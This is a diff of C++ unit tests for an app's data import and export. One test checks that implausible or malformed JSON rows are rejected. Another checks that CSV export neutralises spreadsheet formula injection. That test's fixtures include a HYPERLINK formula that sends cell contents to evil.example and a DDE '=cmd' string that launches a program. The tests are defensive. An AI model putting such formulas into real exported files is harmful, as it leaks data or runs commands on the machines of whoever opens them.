@@ -322,6 +322,60 @@ TEST_F(DataTransferTest, ALargeImportRunsBesideTheEventLoopAndAWriteMadeMeanwhil
     EXPECT_FALSE(QFile::exists(dir.filePath("meanwhile.json")));
 }
 
+TEST_F(DataTransferTest, ARowNoToolWouldWriteRefusesTheFileNamingTheRow)
+{
+    const QByteArray good = readAll(exported());
+    const Dump before = dump(target->queue());
+    const struct {
+        const char* name;
+        const char* from;
+        const char* to;
+        const char* message;
+    } cases[] = {
+        {"water below zero", ",250,\"2025", ",-5000,\"2025",
+         "row 1 of “hydrationLog” cannot be kept: the amount must be above zero, not -5000 ml."},
+        {"water beyond a drink", ",500,\"2025", ",9.2e17,\"2025",
+         "row 2 of “hydrationLog” cannot be kept: one drink is at most 5000 ml (5 L), not 920000000000000000 ml."},
+        {"water past what an integer holds", ",250,\"2025", ",9.3e18,\"2025", "row 1 of “hydrationLog” cannot be kept"},
+        {"infinite water", ",250,\"2025", ",1e999,\"2025",
+         "row 1 of “hydrationLog” cannot be kept: “amountML” is inf, not a whole number."},
+        {"a date that is none", "250,\"2025-03-07 08:00:00.000\"", "250,\"garbage\"",
+         "row 1 of “hydrationLog” cannot be kept: “loggedAt” is not a date-time: “garbage”."},
+        {"a number for a date", "250,\"2025-03-07 08:00:00.000\"", "250,1741334400",
+         "row 1 of “hydrationLog” cannot be kept: “loggedAt” is a number, not a date-time."},
+        {"a meal of minus a billion kcal", "\"Porridge\",350,", "\"Porridge\",-1000000000,",
+         "row 1 of “meal” cannot be kept: a meal of -1000000000 kcal; a meal is 1 to 20000 kcal."},
+        {"a weight of 4 tonnes", "[2,69.9,", "[2,4000,", "row 2 of “weightLog” cannot be kept: a weight of 4000 kg"},
+        {"a second profile", "[1,\"female\"", "[2,\"female\"",
+         "row 1 of “calorieProfile” cannot be kept: there is one profile, kept as row 1, not 2."},
+        {"a second running entry", "\"2025-03-06 09:30:00.000\",1800", "null,1800",
+         "row 3 of “timeEntry” cannot be kept: a second running entry; one entry runs at a time."},
+        {"a second note", "[1,\"Call", "[2,\"Call",
+         "row 1 of “scratchpad” cannot be kept: a second note (id 2); the scratchpad is one note."},
+        {"minus an hour in an application", "10:31:00.000\",60]", "10:31:00.000\",-3600]",
+         "row 2 of “appUsage” cannot be kept: -3600 seconds."},
+        {"a focus of forty years", "09:25:00.000\",1500", "09:25:00.000\",1261440000",
+         "row 1 of “timerSession” cannot be kept: 1261440000 seconds."},
+        {"a habit source no tool has", "\"hydration\"", "\"waterMillilitres\"",
+         "row 2 of “habit” cannot be kept: unknown habit source: waterMillilitres."},
+        {"a habit day that is none", "\"2025-03-06\",1", "\"yesterday\",1",
+         "row 1 of “habitLog” cannot be kept: the day “yesterday” is not a date."},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        ASSERT_TRUE(good.contains(c.from)) << c.from;
+        const QString path = dir.filePath("changed.json");
+        write(path, QByteArray(good).replace(c.from, c.to));
+        const auto result = DataTransfer::importJson(*target, path);
+        EXPECT_FALSE(result.ok);
+        EXPECT_TRUE(result.message.startsWith("Nothing was imported: ")) << result.message.toStdString();
+        EXPECT_TRUE(result.message.contains(QString::fromUtf8(c.message))) << result.message.toStdString();
+        EXPECT_EQ(dump(target->queue()), before);
+    }
+    // The file as it was goes in whole.
+    EXPECT_TRUE(DataTransfer::importJson(*target, exported()).ok);
+}
+
 TEST_F(DataTransferTest, ExportWritesNothingWhereItCannotWriteAndKeepsTheFilePrivate)
 {
     const auto refused = DataTransfer::exportJson(*source, dir.filePath("missing/folder/x.json"), clock);
@@ -345,6 +399,39 @@ TEST_F(DataTransferTest, CsvQuotesCommasQuotesAndLineBreaks)
     EXPECT_TRUE(readAll(dir.filePath("csv/weightLog.csv")).contains(",69.9,"));
     for (const auto& [table, rows] : dump(source->queue()))
         EXPECT_TRUE(QFile::exists(dir.filePath("csv/" + QString::fromStdString(table) + ".csv"))) << table;
+}
+
+TEST_F(DataTransferTest, CsvCellsASpreadsheetWouldRunAsFormulasStartWithAnApostrophe)
+{
+    source->queue().exec(R"SQL(
+DELETE FROM clipboardItem;
+INSERT INTO clipboardItem (kind, content, createdAt) VALUES
+  ('text', '=HYPERLINK("http://evil.example/?"&A1,"Click")', '2025-03-07 13:00:00.000'),
+  ('text', '=cmd|'' /C calc''!A0', '2025-03-07 13:00:00.000'),
+  ('text', '+1+2', '2025-03-07 13:00:00.000'),
+  ('text', '-2+3', '2025-03-07 13:00:00.000'),
+  ('text', '@SUM(1,2)', '2025-03-07 13:00:00.000'),
+  ('text', char(9) || 'tab', '2025-03-07 13:00:00.000'),
+  ('text', char(13) || 'cr', '2025-03-07 13:00:00.000'),
+  ('text', 'a = b', '2025-03-07 13:00:00.000');
+INSERT INTO weightLog (kg, loggedAt) VALUES (-3.5, '2025-03-08 07:00:00.000');
+INSERT INTO calorieBudget (day, budget) VALUES ('2025-03-08', -1200);
+)SQL");
+    ASSERT_TRUE(DataTransfer::exportCsv(*source, dir.filePath("csv")).ok);
+    const QList<QByteArray> clips = readAll(dir.filePath("csv/clipboardItem.csv")).split('\n');
+    // The content: between the kind and the last three fields.
+    auto content = [&](int row) { return QString::fromUtf8(clips.value(row)).section(',', 2, -4); };
+    EXPECT_EQ(content(1), "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\"");
+    EXPECT_EQ(content(2), "\"'=cmd|' /C calc'!A0\"");
+    EXPECT_EQ(content(3), "\"'+1+2\"");
+    EXPECT_EQ(content(4), "\"'-2+3\"");
+    EXPECT_EQ(content(5), "\"'@SUM(1,2)\"");
+    EXPECT_EQ(content(6), "\"'\ttab\"");
+    EXPECT_EQ(content(7), "\"'\rcr\"");
+    EXPECT_EQ(content(8), "a = b") << "only the first character counts";
+    // Stored numbers stay numbers, negative ones too.
+    EXPECT_TRUE(readAll(dir.filePath("csv/weightLog.csv")).contains(",-3.5,"));
+    EXPECT_TRUE(readAll(dir.filePath("csv/calorieBudget.csv")).contains("2025-03-08,-1200\r\n"));
 }
 
 TEST_F(DataTransferTest, SettingsActionsAskFirstAndShowTheResultLine)
